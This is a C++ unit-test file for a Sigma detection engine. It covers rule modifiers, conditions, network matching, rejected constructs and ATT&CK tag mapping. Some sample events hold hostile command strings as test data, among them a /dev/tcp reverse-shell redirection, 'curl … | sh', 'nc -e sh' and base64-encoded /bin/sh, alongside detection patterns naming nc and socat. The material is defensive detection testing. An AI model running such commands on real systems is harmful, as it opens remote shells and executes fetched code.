// The Sigma engine: the meaning of each modifier, wildcard and condition form on a table of small
// rules and events; the agent's own rules and the public Linux rule set loading (or being refused
// with the construct named); the tag and level mapping.
#include "endpoint/sigma/sigma_rules.h"

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <sstream>

#include "endpoint/sigma/builtin_rules.h"

namespace {

using endpoint::sigma::Event;
using endpoint::sigma::Field;
using endpoint::sigma::LogSource;
using endpoint::sigma::RuleSet;
namespace fs = std::filesystem;

// A rule of the process_creation source around one detection block.
std::string rule(const std::string& detection, const std::string& category = "process_creation") {
  // The detection text is pasted verbatim under "detection:", so each caller indents its
  // selections by four spaces and their fields by eight to nest them; title, id and level stay
  // fixed, so a case differs only in its detection and log source.
  return "title: Case\nid: case-1\nlogsource:\n    category: " + category +
         "\n    product: linux\ndetection:\n" + detection + "\nlevel: high\n";
}

// Builds a process_creation event with only image, command line and parent image set; every other
// field stays absent, which is why the CurrentDirectory null case matches and the Image
// exists-false case does not.
Event process(const std::string& image, const std::string& command_line,
              const std::string& parent = "/usr/bin/bash") {
  Event event(LogSource::PROCESS_CREATION);
  event.set(Field::IMAGE, image);
  event.set(Field::COMMAND_LINE, command_line);
  event.set(Field::PARENT_IMAGE, parent);
  return event;
}

// Loads one rule into a fresh set and reports whether evaluating the event selected it. A skipped
// rule is recorded as a non-fatal failure with its reason, and the function then returns false
// because the set is empty.
bool matches(const std::string& detection, const Event& event) {
  RuleSet rules;
  auto skipped = rules.add(rule(detection), "case.yml");
  // The ternary reads skipped[0] only when the list is non-empty, so the message never indexes an
  // empty vector.
  EXPECT_TRUE(skipped.empty()) << detection << "\n" << (skipped.empty() ? "" : skipped[0].reason);
  std::vector<const endpoint::sigma::Rule*> out;
  // evaluate appends the matching rules to out; with a single rule loaded, a non-empty out means
  // that rule matched.
  rules.evaluate(event, out);
  return !out.empty();
}

// One row of the modifier table: a detection block, the image and command line of the event it is
// run against, and whether the rule should match.
struct Case {
  const char* detection;
  const char* image;
  const char* command_line;
  bool expected;
};

TEST(SigmaRules, ModifiersWildcardsAndConditionsMatchAsSigmaSays) {
  // Precedence is traced in two rows. For image /a and command z, a is true and b and c are false.
  // "a or b and c" reads as a or (b and c), which is true. "(a or b) and c" is true and false,
  // which is false. In the base64 rows, the lowercased encoding must not match, so the encoded
  // text keeps its case even though plain values do not.
  const Case cases[] = {
      // Plain values compare whole and without regard to case; lists are "any of".
      {"    sel:\n        Image: '/usr/bin/NC'\n    condition: sel", "/usr/bin/nc", "", true},
      {"    sel:\n        Image: '/usr/bin/n'\n    condition: sel", "/usr/bin/nc", "", false},
      {"    sel:\n        Image:\n            - /a\n            - /usr/bin/nc\n    condition: sel",
       "/usr/bin/nc", "", true},
      // contains / startswith / endswith, and all.
      {"    sel:\n        CommandLine|contains: 'DEV/TCP'\n    condition: sel", "/bin/bash",
       "bash -c exec 3<>/dev/tcp/1.2.3.4/80", true},
      {"    sel:\n        CommandLine|startswith: 'bash -c'\n    condition: sel", "/bin/bash",
       "sh -c bash -c", false},
      {"    sel:\n        Image|endswith: '/socat'\n    condition: sel", "/usr/bin/socat", "", true},
      {"    sel:\n        CommandLine|contains|all:\n            - 'a1'\n            - 'b2'\n"
       "    condition: sel",
       "/x", "b2 then a1", true},
      {"    sel:\n        CommandLine|contains|all:\n            - 'a1'\n            - 'zz'\n"
       "    condition: sel",
       "/x", "b2 then a1", false},
      // Wildcards inside values, and their escapes.
      {"    sel:\n        CommandLine: 'curl * | ?h'\n    condition: sel", "/x",
       "curl http://h/x | sh", true},
      {"    sel:\n        CommandLine: 'curl * | ?h'\n    condition: sel", "/x",
       "curl http://h/x | bash", false},
      {"    sel:\n        CommandLine|contains: 'a\\*b'\n    condition: sel", "/x", "xa*bx", true},
      {"    sel:\n        CommandLine|contains: 'a\\*b'\n    condition: sel", "/x", "xaZZbx",
       false},
      {"    sel:\n        CommandLine: 'c:\\\\temp\\\\*'\n    condition: sel", "/x",
       "c:\\temp\\file", true},
      {"    sel:\n        CommandLine: 'a\\b'\n    condition: sel", "/x", "a\\b", true},
      // re: case-sensitive unless i, unanchored.
      {"    sel:\n        CommandLine|re: 'nc\\s+-e'\n    condition: sel", "/x", "x nc  -e sh",
       true},
      {"    sel:\n        CommandLine|re: 'NC\\s+-e'\n    condition: sel", "/x", "nc -e", false},
      {"    sel:\n        CommandLine|re|i: 'NC\\s+-e'\n    condition: sel", "/x", "nc -e", true},
      // cased.
      {"    sel:\n        CommandLine|cased: 'Abc'\n    condition: sel", "/x", "abc", false},
      // windash: every dash that starts a switch, in each spelling.
      {"    sel:\n        CommandLine|windash|contains: ' -enc '\n    condition: sel", "/x",
       "pwsh /enc AAA", true},
      {"    sel:\n        CommandLine|windash|contains: ' -enc '\n    condition: sel", "/x",
       "pwsh \xe2\x80\x93"
       "enc AAA",
       true},
      {"    sel:\n        CommandLine|windash|contains: ' -enc '\n    condition: sel", "/x",
       "pwsh +enc AAA", false},
      // base64 and base64offset (of "/bin/sh": L2Jpbi9zaA== and its shifted forms).
      {"    sel:\n        CommandLine|base64|contains: '/bin/sh'\n    condition: sel", "/x",
       "echo L2Jpbi9zaA== | base64 -d", true},
      {"    sel:\n        CommandLine|base64offset|contains: '/bin/sh'\n    condition: sel", "/x",
       "echo IC9iaW4vc2g= | base64 -d", true},
      {"    sel:\n        CommandLine|base64offset|contains: '/bin/sh'\n    condition: sel", "/x",
       "echo YSAvYmluL3No | base64 -d", true},
      {"    sel:\n        CommandLine|base64|contains: '/bin/sh'\n    condition: sel", "/x",
       "echo l2jpbi9zaa== | base64 -d", false},
      // Null, exists.
      {"    sel:\n        CurrentDirectory: null\n    condition: sel", "/x", "", true},
      {"    sel:\n        Image|exists: false\n    condition: sel", "/x", "", false},
      // Lists of maps are "any of"; several fields of one map are "all of".
      {"    sel:\n        - Image: /a\n        - CommandLine: x\n    condition: sel", "/b", "x",
       true},
      {"    sel:\n        Image: /a\n        CommandLine: x\n    condition: sel", "/b", "x", false},
      // Conditions: not, and/or precedence, parentheses, 1 of / all of with patterns and them.
      {"    sel:\n        Image: /a\n    filter:\n        CommandLine: x\n"
       "    condition: sel and not filter",
       "/a", "x", false},
      {"    a:\n        Image: /a\n    b:\n        CommandLine: x\n    c:\n        CommandLine: y\n"
       "    condition: a or b and c",
       "/a", "z", true},
      {"    a:\n        Image: /a\n    b:\n        CommandLine: x\n    c:\n        CommandLine: y\n"
       "    condition: (a or b) and c",
       "/a", "z", false},
      {"    selection_1:\n        Image: /q\n    selection_2:\n        CommandLine: x\n"
       "    condition: 1 of selection_*",
       "/a", "x", true},
      {"    selection_1:\n        Image: /q\n    selection_2:\n        CommandLine: x\n"
       "    condition: all of selection_*",
       "/a", "x", false},
      {"    s1:\n        Image: /a\n    s2:\n        CommandLine: x\n    condition: all of them",
       "/a", "x", true},
      {"    s1:\n        Image: /q\n    _hidden:\n        CommandLine: x\n"
       "    condition: 1 of them",
       "/a", "x", false},
      {"    s1:\n        Image: /q\n    s2:\n        CommandLine: x\n"
       "    condition:\n        - s1\n        - s2",
       "/a", "x", true},
      {"    s1:\n        Image: /a\n    f1:\n        CommandLine: x\n    f2:\n        CommandLine: y\n"
       "    condition: s1 and not 1 of f*",
       "/a", "y", false},
  };
  // Each row builds a new rule set and event, so no row's result depends on another's.
  for (const auto& c : cases) {
    EXPECT_EQ(matches(c.detection, process(c.image, c.command_line)), c.expected)
        << c.detection << "\nagainst " << c.image << " / " << c.command_line;
  }
}

TEST(SigmaRules, NumbersAndNetworksOfConnectionEvents) {
  Event event(LogSource::NETWORK_CONNECTION);
  event.set(Field::DESTINATION_IP, "10.20.30.40");
  event.set(Field::DESTINATION_PORT, "4444");
  event.set(Field::INITIATED, "true");
  Event v6(LogSource::NETWORK_CONNECTION);
  v6.set(Field::DESTINATION_IP, "fd00::1");
  // Each row holds its event by reference; both events are declared before the array and outlive
  // it.
  const struct {
    const char* detection;
    const Event& event;
    bool expected;
  } cases[] = {
      {"    sel:\n        DestinationIp|cidr: 10.16.0.0/12\n    condition: sel", event, true},
      {"    sel:\n        DestinationIp|cidr: 10.32.0.0/12\n    condition: sel", event, false},
      {"    sel:\n        DestinationIp|cidr:\n            - 192.168.0.0/16\n            - fc00::/7\n"
       "    condition: sel",
       v6, true},
      {"    sel:\n        DestinationPort: 4444\n        Initiated: 'true'\n    condition: sel",
       event, true},
      {"    sel:\n        DestinationPort:\n            - 22\n            - 443\n    condition: sel",
       event, false},
  };
  for (const auto& c : cases) {
    RuleSet rules;
    // The rules are built for the network_connection category; ASSERT ends the test at the first
    // rule that fails to load, since evaluating an empty set would prove nothing.
    ASSERT_TRUE(rules.add(rule(c.detection, "network_connection"), "net.yml").empty())
        << c.detection;
    std::vector<const endpoint::sigma::Rule*> out;
    rules.evaluate(c.event, out);
    EXPECT_EQ(!out.empty(), c.expected) << c.detection;
  }
  // A process rule never looks at a connection event.
  RuleSet rules;
  // DestinationPort is accepted in a process_creation rule, so it loads, yet evaluate selects
  // nothing for a connection event because the rule's log source differs.
  ASSERT_TRUE(rules.add(rule("    sel:\n        DestinationPort: 4444\n    condition: sel"), "p.yml")
                  .empty());
  std::vector<const endpoint::sigma::Rule*> out;
  rules.evaluate(event, out);
  EXPECT_TRUE(out.empty());
}

// For every text, exactly one skip must come back, carrying the file name as passed and a reason
// that contains the construct's name, and the set must hold no rule.
TEST(SigmaRules, UnsupportedConstructsSkipTheRuleByName) {
  // The last row puts three aliased anchors before a valid rule; each anchor repeats the previous
  // one ten times, and the reason must name YAML aliases rather than letting the rule load.
  const std::pair<std::string, std::string> cases[] = {
      {rule("    sel:\n        Image: /a\n    condition: sel | count() > 5"), "aggregation"},
      {rule("    sel:\n        Image|gt: 5\n    condition: sel"), "modifier gt"},
      {rule("    sel:\n        LogonId: 0\n    condition: sel"), "field LogonId"},
      {rule("    keywords:\n        - 'evil'\n    condition: keywords"), "keyword"},
      {rule("    sel:\n        Image: /a\n    condition: sel near other"), "condition token"},
      {rule("    sel:\n        Image: /a\n    condition: 1 of nothing_*"), "no selection matches"},
      {rule("    sel:\n        Image|re: '(unclosed'\n    condition: sel"), "regular expression"},
      {rule("    sel:\n        Image: /a\n    condition: sel", "driver_load"),
       "logsource category driver_load"},
      {"title: x\nlogsource: {product: windows, category: process_creation}\n"
       "detection: {sel: {Image: a}, condition: sel}\n",
       "logsource product windows"},
      {"title: [unclosed", "YAML"},
      // A few hundred bytes of aliases that would stand for millions of values.
      {"a: &a [x, x, x, x, x, x, x, x, x, x]\nb: &b [*a, *a, *a, *a, *a, *a, *a, *a, *a, *a]\n"
       "c: &c [*b, *b, *b, *b, *b, *b, *b, *b, *b, *b]\n" +
           rule("    sel:\n        Image: /a\n    condition: sel"),
       "YAML aliases"},
  };
  for (const auto& [text, construct] : cases) {
    RuleSet rules;
    auto skipped = rules.add(text, "bad.yml");
    ASSERT_EQ(skipped.size(), 1u) << text;
    EXPECT_EQ(skipped[0].file, "bad.yml");
    EXPECT_NE(skipped[0].reason.find(construct), std::string::npos)
        << skipped[0].reason << " should name " << construct;
    EXPECT_EQ(rules.size(), 0u);
  }
  // One bad document of two leaves the other loaded.
  RuleSet rules;
  // The two documents are joined by a "---" separator. The first uses the unsupported gt modifier
  // and the second is valid, so documents are judged one by one: one skip and one loaded rule.
  auto skipped = rules.add(rule("    sel:\n        Image|gt: 5\n    condition: sel") + "---\n" +
                               rule("    sel:\n        Image: /a\n    condition: sel"),
                           "two.yml");
  EXPECT_EQ(skipped.size(), 1u);
  EXPECT_EQ(rules.size(), 1u);
}

// Tactic tags become TA ids in tag order (persistence is TA0003, defense-evasion is TA0005).
// Technique tags are upper-cased, so attack.t1546.004 becomes T1546.004 and attack.T1059 stays
// T1059. The group tag g0016 and the cve tag appear in neither list.
TEST(SigmaRules, TagsAndLevelsBecomeAttackIdsAndSeverities) {
  RuleSet rules;
  ASSERT_TRUE(rules
                  .add("title: Tagged\nid: t-1\nlevel: critical\ntags:\n    - attack.persistence\n"
                       "    - attack.defense-evasion\n    - attack.t1546.004\n    - attack.T1059\n"
                       "    - attack.g0016\n    - cve.2021-1\n"
                       "logsource: {category: file_event, product: linux}\n"
                       "detection: {sel: {TargetFilename|endswith: .bashrc}, condition: sel}\n",
                       "tagged.yml")
                  .empty());
  // at(0) throws rather than reading past the end if the ASSERT above were ever loosened and the
  // set were empty.
  const auto& r = rules.rules().at(0);
  EXPECT_EQ(r.tactics, (std::vector<std::string>{"TA0003", "TA0005"}));
  EXPECT_EQ(r.techniques, (std::vector<std::string>{"T1546.004", "T1059"}));
  EXPECT_EQ(r.level, endpoint::sigma::Level::CRITICAL);
  EXPECT_EQ(r.source, LogSource::FILE_EVENT);
  EXPECT_EQ(r.id, "t-1");
}

// Each built-in rule is loaded alone, so a failure names its own file, and each must carry an id
// and at least one technique; the count check after the loop requires at least 15 of them.
TEST(SigmaRules, TheAgentsOwnRulesAllLoadWithAttackIds) {
  for (const auto& builtin : endpoint::sigma::builtin_rules()) {
    RuleSet rules;
    auto skipped = rules.add(builtin.text, std::string(builtin.file));
    EXPECT_TRUE(skipped.empty()) << builtin.file << ": "
                                 << (skipped.empty() ? "" : skipped[0].reason);
    ASSERT_EQ(rules.size(), 1u) << builtin.file;
    EXPECT_FALSE(rules.rules()[0].techniques.empty()) << builtin.file;
    EXPECT_FALSE(rules.rules()[0].id.empty()) << builtin.file;
  }
  EXPECT_GE(endpoint::sigma::builtin_rules().size(), 15u);
}

// The public Linux rules users drop into their folder: each loads, or is refused naming one of
// the constructs the engine leaves out (fields the agent's events do not have, above all).
TEST(SigmaRules, ThePublicLinuxRuleSetLoadsOrNamesWhatItLacks) {
  // The folder comes from a preprocessor definition; when it is not a directory the test is
  // skipped rather than failed.
  const fs::path root = HALVEX_SIGMA_LINUX_DIR;
  if (!fs::is_directory(root)) GTEST_SKIP() << "no public rule set at " << root;
  std::size_t files = 0, loaded = 0;
  std::map<std::string, int> reasons;
  // Only .yml files under the tree are read, each into its own set; loaded adds the rules a file
  // yields, so a file with several documents counts more than once.
  for (const auto& entry : fs::recursive_directory_iterator(root)) {
    if (entry.path().extension() != ".yml") continue;
    ++files;
    std::ifstream in(entry.path());
    std::stringstream text;
    text << in.rdbuf();
    RuleSet rules;
    // Only the file name, not its full path, is passed as the rule file, so skip messages stay
    // short.
    auto skipped = rules.add(text.str(), entry.path().filename().string());
    loaded += rules.size();
    for (const auto& skip : skipped) {
      // Every distinct reason is tallied so that the summary printed after the walk shows how
      // often each construct was refused.
      ++reasons[skip.reason];
      // Left out on purpose: fields the events lack. Anything else would be a gap of the engine.
      EXPECT_TRUE(skip.reason.starts_with("field "))
          << entry.path().filename() << ": " << skip.reason;
    }
  }
  // This summary is printed for information only and asserts nothing.
  for (const auto& [reason, count] : reasons) {
    std::cout << "[ skipped  ] " << count << " x " << reason << "\n";
  }
  // The lower bounds require at least 135 files and at least 125 loaded rules, so a shrunken rule
  // set or a rise in refusals beyond that margin fails the test.
  EXPECT_GE(files, 135u);
  EXPECT_GE(loaded, 125u);
}

}  // namespace
